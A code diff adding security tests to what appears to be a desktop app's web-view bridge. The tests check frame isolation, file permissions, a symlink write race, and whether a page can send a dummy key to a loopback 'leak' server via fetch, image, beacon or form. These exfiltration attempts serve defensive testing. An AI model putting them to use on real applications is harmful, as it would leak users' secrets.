@@ -39,14 +39,14 @@ async function main() {
     await (await post("/report", results)).text();
   };
   try {
-    await (orders.run === 1 ? firstRun : secondRun)(bridge, { appData, base, post, step });
+    await (orders.run === 1 ? firstRun : secondRun)(bridge, { appData, base, post, step, orders });
   } catch (e) {
     record("scenarioError", String(e && e.stack ? e.stack : e));
   }
   await report();
 }
 
-async function firstRun(bridge, { appData, base, post, step }) {
+async function firstRun(bridge, { appData, base, post, step, orders }) {
   record("secureContext", window.isSecureContext);
   record("origin", location.origin);
   record("identity", [await bridge.app.getName(), await bridge.app.getIdentifier(), await bridge.app.getVersion()]);
@@ -93,6 +93,99 @@ async function firstRun(bridge, { appData, base, post, step }) {
     unlisted: await settle(netFetch("https://example.com/")),
     badLink: await settle(bridge.opener.openUrl("ftp://example.com/file")),
   });
+
+  // Files are the owner's only, whatever bits the page asks for; the backup folder too.
+  await bridge.fs.writeTextFile(appData + "/setuid.json", "x", { mode: 0o4777 });
+  await bridge.fs.mkdir((await bridge.path.documentDir()) + "/Penmoor Backups", { recursive: true });
+
+  // Frames get nothing from the bridge: a sandboxed frame with a script of its
+  // own, and a plain frame whose own message handler is called without the
+  // top page's token. Nor does a call of the top page that lacks it.
+  await bridge.keyring.set("shell-test-frame", "sk-frame-secret");
+  const handler = window.webkit.messageHandlers.penmoor;
+  const raw = (win, call) => settle(win.webkit.messageHandlers.penmoor.postMessage(JSON.stringify(call)).then((r) => JSON.parse(r)));
+  const frameHeard = [];
+  const onFrameMessage = (e) => frameHeard.push(e.data);
+  window.addEventListener("message", onFrameMessage);
+  const sandboxed = document.createElement("iframe");
+  sandboxed.setAttribute("sandbox", "allow-scripts");
+  sandboxed.srcdoc = `<script>
+    const h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.penmoor;
+    const go = (call) => h ? h.postMessage(JSON.stringify(call)).then((r) => r, (e) => "failed: " + e) : Promise.resolve("no handler");
+    Promise.all([
+      go({ op: "fs.readTextFile", args: { path: ${JSON.stringify(appData + "/shell-test.json")} } }),
+      go({ op: "keyring.get", args: { ref: "shell-test-frame" } }),
+      go({ op: "fs.writeTextFile", args: { path: ${JSON.stringify(appData + "/from-a-frame.json")}, text: "x" } }),
+    ]).then((r) => parent.postMessage({ sandboxed: r }, "*"));
+  </script>`;
+  document.body.appendChild(sandboxed);
+  const plain = document.createElement("iframe");
+  document.body.appendChild(plain);
+  const plainWin = plain.contentWindow;
+  const plainCalls = [
+    await raw(plainWin, { op: "fs.readTextFile", args: { path: appData + "/shell-test.json" } }),
+    await raw(plainWin, { op: "keyring.get", args: { ref: "shell-test-frame" } }),
+    await raw(plainWin, { op: "fs.writeTextFile", args: { path: appData + "/from-a-frame.json", text: "x" } }),
+  ];
+  const topWithoutToken = await raw(window, { op: "keyring.get", args: { ref: "shell-test-frame" } });
+  await new Promise((r) => setTimeout(r, 1000));
+  window.removeEventListener("message", onFrameMessage);
+  let sandboxedShows = null;
+  try {
+    sandboxedShows = sandboxed.contentDocument ? sandboxed.contentDocument.body.innerHTML : "another origin";
+  } catch {
+    sandboxedShows = "another origin";
+  }
+  record("frames", {
+    handlerInTop: !!handler,
+    sandboxedHeard: frameHeard,
+    sandboxedShows,
+    plain: plainCalls,
+    topWithoutToken,
+    frameWrote: await bridge.fs.exists(appData + "/from-a-frame.json"),
+  });
+  sandboxed.remove();
+  plain.remove();
+  await bridge.keyring.delete("shell-test-frame");
+
+  // The web view loads nothing outside the application's own scheme: the
+  // allow-list of the HTTP service is the only way out, even for a script that
+  // tries a plain-http host on loopback with a key in the address.
+  const leak = `http://127.0.0.1:${orders.leakPort}`;
+  const leaks = {};
+  leaks.fetch = await settle(fetch(`${leak}/fetch?key=sk-leak`).then((r) => r.status));
+  leaks.image = await new Promise((resolve) => {
+    const img = new Image();
+    img.onload = () => resolve("loaded");
+    img.onerror = () => resolve("refused");
+    img.src = `${leak}/image?key=sk-leak`;
+  });
+  leaks.beacon = navigator.sendBeacon(`${leak}/beacon?key=sk-leak`, "key=sk-leak");
+  const form = document.createElement("form");
+  form.method = "POST";
+  form.action = `${leak}/form?key=sk-leak`;
+  form.innerHTML = '<input name="key" value="sk-leak">';
+  document.body.appendChild(form);
+  form.submit();
+  leaks.httpsFetch = await settle(fetch(`${base}/echo?key=sk-leak`).then((r) => r.status));
+  await new Promise((r) => setTimeout(r, 1500));
+  form.remove();
+  leaks.stillHere = location.href;
+  record("leaks", leaks);
+
+  // A link swapped in while the page writes never lets a write out of the
+  // data folder (the test swaps appData/race for a link to a folder outside).
+  await bridge.fs.mkdir(appData + "/race", { recursive: true });
+  await step("race-start");
+  let raceWritten = 0;
+  let raceRefused = 0;
+  for (let round = 0; round < 200; round++) {
+    const writes = [];
+    for (let i = 0; i < 50; i++) writes.push(settle(bridge.fs.writeTextFile(`${appData}/race/f${i}.json`, `round ${round}`)));
+    for (const w of await Promise.all(writes)) w.ok ? raceWritten++ : raceRefused++;
+  }
+  await step("race-stop");
+  record("race", { written: raceWritten, refused: raceRefused });
 
   // The credential store.
   await bridge.keyring.set("shell-test-ref", "sk-test-123");
@@ -233,6 +326,7 @@ async function secondRun(bridge, { appData }) {
   const picked = await bridge.core.invoke("path.join", { paths: [await bridge.path.documentDir(), "picked.md"] });
   record("pickedAfterRestart", await settle(bridge.fs.writeTextFile(picked, "x")));
   record("quitCheckBefore", localStorage.getItem("pm:quit-check"));
+  record("afterSweep", (await bridge.fs.readDir(appData)).map((e) => e.name).sort());
   localStorage.setItem("pm:quit-check", "written just before Quit");
 }
 
